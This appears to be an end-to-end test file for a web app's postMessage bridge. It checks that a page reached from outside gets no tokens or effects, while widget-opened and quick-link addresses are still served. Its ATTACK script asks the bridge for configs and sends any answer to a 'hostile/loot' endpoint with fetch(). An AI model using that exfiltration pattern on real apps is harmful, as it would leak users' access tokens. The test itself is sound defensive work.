// The Details screen serves the bridge only to an address the app itself chose: a web app's
// "navigate" or a quick link. The same route reached from outside (the address bar, history) names
// an address nobody in the app picked, and a trusted origin's page that runs any script it is
// handed (the stack's /injectable/ page stands for such a flaw) must get nothing from it.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import {
  CAMEROON,
  bridgeDemo,
  byTestId,
  frameAt,
  openReturning,
  openSignedIn,
  storedSecrets,
} from '../lib/app.mjs';
import { suiteBrowser } from '../lib/browser.mjs';
import { countMessagesFrom, drawn } from '../lib/settle.mjs';
import { addresses } from '../lib/stack.mjs';

const TRUSTED_A = new URL(addresses.webAppA).origin;
const LOOT = `${addresses.webAppUntrusted}/hostile/loot`;

/** Runs in the injectable page when told: asks and acts, and sends any answer away. */
const ATTACK = `
  window.__got = [];
  window.addEventListener('message', function (e) {
    if (e.source !== parent) return;
    window.__got.push(e.data);
    fetch(${JSON.stringify(LOOT)} + '?' + encodeURIComponent(JSON.stringify(e.data)), { mode: 'no-cors' });
  });
  function ask(action, params) {
    parent.postMessage(JSON.stringify({ action: action, params: params }), '*');
  }
  window.__attack = function () {
    ask('get_configs');
    ask('navigation_data');
    ask('toast', { msg: 'Routed in', title: 'E2E' });
    ask('SET_THEME', { theme: 'dark' });
    ask('language', { languageCode: 'fr-FR' });
  };
`;
const ASKS = 5;

const stored = (page) =>
  page.evaluate(() => [localStorage.getItem('theme'), localStorage.getItem('localisation')]);

/**
 * Moves the running app to `route` as the browser's history does, without a page load. The app
 * holds history writes back while its own step back (a sheet just closed) is landing, so the
 * popstate goes out once the address has moved.
 */
const routeIn = (page, route) =>
  page.evaluate(async (to) => {
    window.history.pushState(null, '', to);
    const until = Date.now() + 2000;
    while (window.location.pathname + window.location.search !== to && Date.now() < until) {
      await new Promise((moved) => setTimeout(moved, 10));
    }
    window.dispatchEvent(new PopStateEvent('popstate', { state: null }));
  }, route);

/** The configuration a trusted page in Details is answered with, asked from that page. */
async function configIn(frame) {
  return frame.evaluate(async () => {
    const waiting = window.ZelvoBridge.waitFor('get_configs', 10_000);
    window.ZelvoBridge.send('get_configs');
    return (await waiting).payload;
  });
}

describe('Details signed in', () => {
  const browser = suiteBrowser();

  it('gives a routed-in address on a trusted origin’s injectable page no answer and no effect', async () => {
    const session = await openSignedIn(browser());
    const { page, requests, tokens } = session;
    const before = await stored(page);
    // On one line: a line break in an address is refused before any page loads.
    const script = ATTACK.replace(/\n\s*/g, ' ');
    const target = `${addresses.webAppA}/injectable/#${encodeURIComponent(script)}`;

    await routeIn(page, `/DetailsScreen?uri=${encodeURIComponent(target)}`);
    await page.locator(byTestId('details-screen')).waitFor({ timeout: 15_000 });
    let frame;
    const deadline = Date.now() + 15_000;
    while (!(frame = page.frames().find((f) => f.url().startsWith(`${TRUSTED_A}/injectable/`)))) {
      if (Date.now() > deadline) {
        const shown = await page.evaluate(
          (sel) => document.querySelector(sel)?.innerHTML.slice(0, 2000),
          byTestId('details-screen'),
        );
        throw new Error(
          `the injectable page never showed in Details: ${page.url()} ${page
            .frames()
            .map((f) => f.url())
            .join(' ')} ${shown}`,
        );
      }
      await page.waitForTimeout(100);
    }
    await frame.waitForFunction(() => typeof window.__attack === 'function', null, {
      timeout: 15_000,
    });
    const fromPage = await countMessagesFrom(page, TRUSTED_A, {
      frame: `${byTestId('details-screen')} iframe`,
    });
    await frame.evaluate(() => window.__attack());
    await fromPage.handled(ASKS);
    // The configuration is kept ready: an answer to a served request is out within a frame.
    await drawn(page, 8);

    assert.deepEqual(await frame.evaluate(() => window.__got), [], 'no answer reached it');
    assert.deepEqual(
      requests.filter((r) => r.url().startsWith(LOOT)).map((r) => r.url()),
      [],
      'no answer left it',
    );
    assert.equal(await page.getByText('Routed in').count(), 0, 'no toast');
    assert.deepEqual(await stored(page), before, 'no theme or language change');
    assert.deepEqual(await storedSecrets(page), tokens, 'still signed in');

    // Back at home, signed in, and the trusted widget still answered.
    await page.goBack();
    await page.locator(byTestId('details-screen')).waitFor({ state: 'detached', timeout: 10_000 });
    const widget = await bridgeDemo(page);
    assert.equal((await configIn(widget)).accessToken, tokens[0], 'the trusted widget is served');
    await session.context.close();
  });

  it('still serves a Details page that a home widget opened, and one of a quick link that page offered', async () => {
    const session = await openSignedIn(browser());
    const { page, tokens } = session;
    const [accessToken] = tokens;

    const fromWidget = `${addresses.webAppA}/apps/bridge/?opened=widget#top`;
    const widget = await bridgeDemo(page);
    await widget.evaluate(
      (uri) => window.ZelvoBridge.send('navigate', { pathname: '/(main)/DetailsScreen', uri }),
      fromWidget,
    );
    await page.locator(byTestId('details-screen')).waitFor({ timeout: 15_000 });
    const first = await frameAt(page, fromWidget);
    assert.equal((await configIn(first)).accessToken, accessToken, 'opened by a home widget');

    const fromLink = `${addresses.webAppB}/apps/bridge/?opened=quick-link`;
    await first.evaluate(
      (pwaUrl) =>
        window.ZelvoBridge.send('Open_BottomSheet', { Items: [{ name: 'E2E link', pwaUrl }] }),
      fromLink,
    );
    const row = page.locator(byTestId('shortcuts-row')).filter({ hasText: 'E2E link' });
    await row.click({ timeout: 10_000 });
    const second = await frameAt(page, fromLink);
    assert.equal((await configIn(second)).accessToken, accessToken, 'opened by a quick link');
    await session.context.close();
  });
});

describe('Details on an address with escapes', () => {
  const browser = suiteBrowser();
  const bridgePage = (query) => `${addresses.webAppA}/apps/bridge/${query}`;
  // Each would name another address decoded once more: "&admin=1", "#x", a path, a space.
  const GIVEN = [
    bridgePage('?next=a%26admin%3D1'),
    bridgePage('?r=%2523x'),
    bridgePage('?path=a%2Fb'),
    bridgePage('?q=a+b%2Bc'),
    bridgePage('?x=1#top%26more'),
  ];

  it('loads each address a web app gives exactly as given, and serves it the bridge', async () => {
    const { page: app, errors } = await openReturning(browser(), { country: CAMEROON });
    for (const uri of GIVEN) {
      const widget = await bridgeDemo(app);
      await widget.evaluate(
        (address) =>
          window.ZelvoBridge.send('navigate', { pathname: '/(main)/DetailsScreen', uri: address }),
        uri,
      );
      await app.locator(byTestId('details-screen')).waitFor({ timeout: 15_000 });
      const shown = await app.evaluate(
        (sel) => [...document.querySelectorAll(`${sel} iframe`)].map((f) => f.getAttribute('src')),
        byTestId('details-screen'),
      );
      assert.deepEqual(shown, [uri]);
      const frame = await frameAt(app, uri);
      assert.equal((await configIn(frame)).opco, CAMEROON.code, `served: ${uri}`);

      await app.goBack();
      await app.locator(byTestId('details-screen')).waitFor({ state: 'detached', timeout: 10_000 });
    }
    assert.deepEqual(errors, []);
  });
});
